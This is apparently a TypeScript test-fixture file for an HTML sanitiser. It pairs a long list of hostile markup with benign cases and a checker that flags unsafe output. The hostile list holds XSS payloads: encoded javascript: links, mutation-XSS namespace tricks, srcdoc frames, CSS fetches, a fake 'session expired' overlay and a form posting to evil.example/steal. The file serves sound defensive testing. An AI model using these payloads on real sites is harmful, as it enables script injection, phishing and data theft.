/**
 * Markup tables for the sanitiser's tests, shared by the unit tests and the browser test that
 * feeds them through a real screen. Every hostile vector would, if anything of it survived, set
 * `top.__xss`, open a dialog or fetch from `evil.example`.
 */

/** A hostile piece of backend markup. */
export interface HostileCase {
  name: string;
  markup: string;
}

/** A benign piece of backend markup, and what must survive of it. */
export interface BenignCase {
  name: string;
  markup: string;
  /** A selector that must match in the output, with the attributes it must carry. */
  keeps: { selector: string; attributes?: Record<string, string>; text?: string };
}

/** The only outside host a hostile vector names. */
export const EVIL_HOST = 'evil.example';

export const HOSTILE_MARKUP: HostileCase[] = [
  // Script vectors
  { name: 'script element', markup: '<p>Hi<script>top.__xss=1</script></p>' },
  { name: 'script with an outside source', markup: '<script src="https://evil.example/a.js"></script>' },
  { name: 'picture error handler', markup: '<img src=x onerror="top.__xss=1">' },
  { name: 'handler split by tab and newline', markup: '<img\tsrc=x\nonerror=top.__xss=1>' },
  { name: 'handler after a slash', markup: '<img/src=x/onerror=top.__xss=1>' },
  { name: 'svg load handler', markup: '<svg/onload=top.__xss=1>' },
  { name: 'body load handler', markup: '<body onload=top.__xss=1>' },
  { name: 'details toggle handler', markup: '<details open ontoggle=top.__xss=1>x</details>' },
  { name: 'javascript link', markup: '<a href="javascript:top.__xss=1">x</a>' },
  { name: 'javascript link in entities', markup: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;top.__xss=1">x</a>' },
  { name: 'javascript link with an encoded tab', markup: '<a href="jav&#x09;ascript:top.__xss=1">x</a>' },
  { name: 'javascript link with leading blanks and mixed case', markup: '<a href=" \n JaVaScRiPt:top.__xss=1">x</a>' },
  { name: 'javascript link with a hidden colon', markup: '<a href="javascript&colon;top.__xss=1">x</a>' },
  { name: 'vbscript link', markup: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'data link', markup: '<a href="data:text/html,<script>top.__xss=1</script>">x</a>' },
  { name: 'javascript frame', markup: '<iframe src="javascript:top.__xss=1"></iframe>' },
  { name: 'javascript frame in entities', markup: '<iframe src="&#x6A;avascript:top.__xss=1"></iframe>' },
  { name: 'data frame', markup: '<iframe src="data:text/html,<script>top.__xss=1</script>"></iframe>' },
  { name: 'frame load handler', markup: '<iframe src="https://localhost/" onload="top.__xss=1"></iframe>' },
  { name: 'comment that hides a tag', markup: '<!--<img src="--><img src=x onerror=top.__xss=1//">' },
  // Namespace confusion and mutation patterns
  { name: 'svg style holding a tag', markup: '<svg><p><style><img src=x onerror=top.__xss=1></style></p></svg>' },
  { name: 'math table mglyph style', markup: '<math><mtext><table><mglyph><style><img src=x onerror=top.__xss=1>' },
  { name: 'svg closing paragraph then style', markup: '<svg></p><style><a id="</style><img src=1 onerror=top.__xss=1>">' },
  {
    name: 'math textarea path',
    markup:
      '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=top.__xss=1 src=1>"></path></textarea></mtext></svg></mglyph></mi></math>',
  },
  { name: 'form inside math mglyph', markup: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=top.__xss=1>' },
  { name: 'noscript title', markup: '<noscript><p title="</noscript><img src=x onerror=top.__xss=1>">' },
  { name: 'xmp raw text', markup: '<xmp><img src=x onerror=top.__xss=1></xmp>' },
  { name: 'template content', markup: '<template><img src=x onerror=top.__xss=1></template>' },
  { name: 'svg link', markup: '<svg><a xlink:href="javascript:top.__xss=1"><text x="20" y="20">x</text></a></svg>' },
  { name: 'svg animate setting a link', markup: '<svg><a><animate attributeName="href" values="javascript:top.__xss=1"/><text>x</text></a></svg>' },
  { name: 'math link', markup: '<math href="javascript:top.__xss=1">x</math>' },
  // Frames with their own document, and page-wide elements
  { name: 'srcdoc frame', markup: '<iframe srcdoc="<script>top.__xss=1</script>"></iframe>' },
  { name: 'srcdoc beside a real source', markup: '<iframe src="https://localhost/embed" srcdoc="<script>top.__xss=1</script>"></iframe>' },
  { name: 'object', markup: '<object data="https://evil.example/x.swf"></object>' },
  { name: 'embed', markup: '<embed src="https://evil.example/x.swf">' },
  { name: 'base address', markup: '<base href="https://evil.example/"><a href="/x">x</a>' },
  { name: 'meta refresh', markup: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'stylesheet link', markup: '<link rel="stylesheet" href="https://evil.example/s.css">' },
  { name: 'form action', markup: '<form action="https://evil.example/steal"><input name="p" value="x"><button>Go</button></form>' },
  { name: 'button form action', markup: '<button formaction="javascript:top.__xss=1">Go</button>' },
  { name: 'named frame clobbering a global', markup: '<iframe name="alert" src="https://localhost/embed"></iframe>' },
  { name: 'named picture clobbering the document', markup: '<img name="getElementById" id="cookie" src="https://localhost/x.png">' },
  // Styles that fetch
  { name: 'style element import', markup: '<style>@import "https://evil.example/a.css";</style>' },
  { name: 'url in a style', markup: '<span style="background:url(https://evil.example/a.png)">a</span>' },
  { name: 'url written with a CSS escape', markup: '<span style="background-image:u\\72l(https://evil.example/b.png)">a</span>' },
  { name: 'image-set in a style', markup: '<div style="background-image:image-set(\'https://evil.example/c.png\' 1x)">a</div>' },
  { name: 'protocol-relative url in a style', markup: '<div style="background-color:red;background:url(//evil.example/d.png)">a</div>' },
  { name: 'list picture', markup: '<ul style="list-style-image:url(https://evil.example/e.png)"><li>a</li></ul>' },
  { name: 'border picture', markup: '<div style="border-image:url(https://evil.example/f.png) 30">a</div>' },
  { name: 'cursor picture', markup: '<div style="cursor:url(https://evil.example/g.cur),auto">a</div>' },
  { name: 'escaped property name', markup: '<div style="b\\61ckground:url(https://evil.example/h.png)">a</div>' },
  { name: 'old expression', markup: '<div style="width:expression(top.__xss=1)">a</div>' },
  { name: 'old behaviour binding', markup: '<div style="behavior:url(https://evil.example/x.htc);-moz-binding:url(https://evil.example/x.xml)">a</div>' },
  // Markup that would cover the app
  {
    name: 'fixed link over the screen',
    markup:
      '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:white">Session expired - log in again</a>',
  },
  { name: 'absolute box', markup: '<div style="position:absolute;top:0;left:0">a</div>' },
  { name: 'sticky box', markup: '<div style="position:sticky;top:0">a</div>' },
  { name: 'box pulled up by a negative margin', markup: '<div style="margin:-400px 0 0 0">a</div>' },
  { name: 'box moved by a transform', markup: '<div style="transform:translateY(-300px)">a</div>' },
  { name: 'an app style class', markup: '<div class="ion-page">a</div>' },
  // Frame powers
  {
    name: 'frame asking for the camera and payment',
    markup: '<iframe src="https://localhost/embed" allow="camera; microphone; geolocation; payment"></iframe>',
  },
];

export const BENIGN_MARKUP: BenignCase[] = [
  { name: 'bold text', markup: '<p><b>Halls</b> open <strong>daily</strong></p>', keeps: { selector: 'p > b', text: 'Halls' } },
  { name: 'a list', markup: '<ul><li>300+ exhibitors</li><li>40 seminars</li></ul>', keeps: { selector: 'ul > li:nth-child(2)', text: '40 seminars' } },
  { name: 'a numbered list from 3', markup: '<ol start="3"><li>Third</li></ol>', keeps: { selector: 'ol', attributes: { start: '3' } } },
  {
    name: 'an https link',
    markup: '<a href="https://fair.example/plan">Plan</a>',
    keeps: { selector: 'a', attributes: { href: 'https://fair.example/plan', target: '_blank', rel: 'noopener noreferrer' }, text: 'Plan' },
  },
  { name: 'a phone link', markup: '<a href="tel:+919840012345">Call</a>', keeps: { selector: 'a', attributes: { href: 'tel:+919840012345' } } },
  { name: 'a mail link', markup: '<a href="mailto:info@fair.example">Mail</a>', keeps: { selector: 'a', attributes: { href: 'mailto:info@fair.example' } } },
  {
    name: 'a picture',
    markup: '<img src="https://cdn.fair.example/hall.png" alt="Hall IV" width="120">',
    keeps: { selector: 'img', attributes: { src: 'https://cdn.fair.example/hall.png', alt: 'Hall IV', width: '120' } },
  },
  {
    name: 'an https video frame',
    markup: '<iframe width="100%" height="215" src="https://video.fair.example/embed/opening" title="Opening" frameborder="0" allowfullscreen></iframe>',
    keeps: {
      selector: 'iframe',
      attributes: {
        src: 'https://video.fair.example/embed/opening',
        height: '215',
        title: 'Opening',
        allowfullscreen: '',
        sandbox: 'allow-scripts allow-same-origin allow-popups allow-presentation',
      },
    },
  },
  {
    name: 'a protocol-relative video frame',
    markup: '<iframe src="//video.fair.example/embed/opening"></iframe>',
    keeps: { selector: 'iframe', attributes: { src: 'https://video.fair.example/embed/opening' } },
  },
  {
    name: 'a video frame with player powers',
    markup:
      '<iframe src="https://video.fair.example/embed/x" allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture"></iframe>',
    keeps: { selector: 'iframe', attributes: { allow: 'autoplay; encrypted-media; picture-in-picture' } },
  },
  {
    name: 'the map frame with its border style',
    markup: '<iframe src="https://maps.fair.example/embed?venue=tesk" width="100%" height="200" style="border:0" loading="lazy" title="Grounds"></iframe>',
    keeps: { selector: 'iframe', attributes: { style: 'border:0', loading: 'lazy', src: 'https://maps.fair.example/embed?venue=tesk' } },
  },
  {
    name: 'coloured, centred text',
    markup: '<p style="color: rgb(34, 94, 148); text-align:center; font-weight:bold">Welcome</p>',
    keeps: { selector: 'p', attributes: { style: 'color:rgb(34, 94, 148);text-align:center;font-weight:bold' }, text: 'Welcome' },
  },
  {
    name: 'a coloured span',
    markup: '<span style="color:#c62828">Seats are limited</span>',
    keeps: { selector: 'span', attributes: { style: 'color:#c62828' } },
  },
  {
    name: 'a table',
    markup: '<table border="1"><tr><td colspan="2">Hall IV</td></tr></table>',
    keeps: { selector: 'td', attributes: { colspan: '2' }, text: 'Hall IV' },
  },
];

/**
 * What is wrong with markup as shown (empty when it is inert): any element off the allow-list,
 * a handler, an address that could run or leave the web, a style that could fetch or cover, a
 * frame without its sandbox or with powers. Self-contained, so a browser test can run it in the page.
 */
export function markupProblems(root: Element): string[] {
  const allowed = new Set(
    (
      'a abbr b blockquote br caption center code dd div dl dt em figcaption figure font h1 h2 h3 h4 h5 h6 hr i iframe img li mark ' +
      'ol p pre s small span strike strong sub sup table tbody td tfoot th thead tr u ul'
    ).split(' '),
  );
  const forbiddenAttributes = new Set(['srcdoc', 'class', 'id', 'name', 'formaction', 'action', 'xlink:href', 'srcset', 'background']);
  const ownOrigins = new Set(['https://localhost', root.ownerDocument.location?.origin]);
  const problems: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName;
    if (!allowed.has(tag) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') problems.push(`element ${tag}`);
    for (const { name, value } of Array.from(element.attributes)) {
      if (name.startsWith('on') || forbiddenAttributes.has(name)) problems.push(`${tag}[${name}]`);
      if (name === 'href' && !/^(https?:|mailto:|tel:)/.test(value)) problems.push(`${tag} href ${value}`);
      if (name === 'src' && !(tag === 'iframe' ? /^https:/ : /^https?:/).test(value)) problems.push(`${tag} src ${value}`);
      if (
        name === 'style' &&
        /url|image|\\|expression|position|transform|behavior|binding|margin:[^;]*-/i.test(value.replace(/\b(?:rgba?|hsla?)\([\d.%,\s]+\)/g, ''))
      ) {
        problems.push(`${tag} style ${value}`);
      }
      if (name === 'style' && value.includes('(') && !/\b(?:rgba?|hsla?)\(/.test(value)) problems.push(`${tag} style ${value}`);
    }
    if (tag === 'a' && element.hasAttribute('href') && element.getAttribute('target') !== '_blank') problems.push('link without _blank');
    if (tag === 'iframe') {
      const sandbox = element.getAttribute('sandbox');
      if (sandbox === null) problems.push('frame without sandbox');
      if (/allow-top-navigation|allow-forms|allow-modals/.test(sandbox ?? '')) problems.push(`frame sandbox ${sandbox}`);
      let origin = '';
      try {
        origin = new URL(element.getAttribute('src') ?? '').origin;
      } catch {
        problems.push('frame source');
      }
      if (ownOrigins.has(origin) && (sandbox ?? '').includes('allow-same-origin')) problems.push('own-origin frame with allow-same-origin');
      if (/camera|microphone|geolocation|payment|usb|serial|clipboard/.test(element.getAttribute('allow') ?? ''))
        problems.push(`frame allow ${element.getAttribute('allow')}`);
    }
  }
  return problems;
}
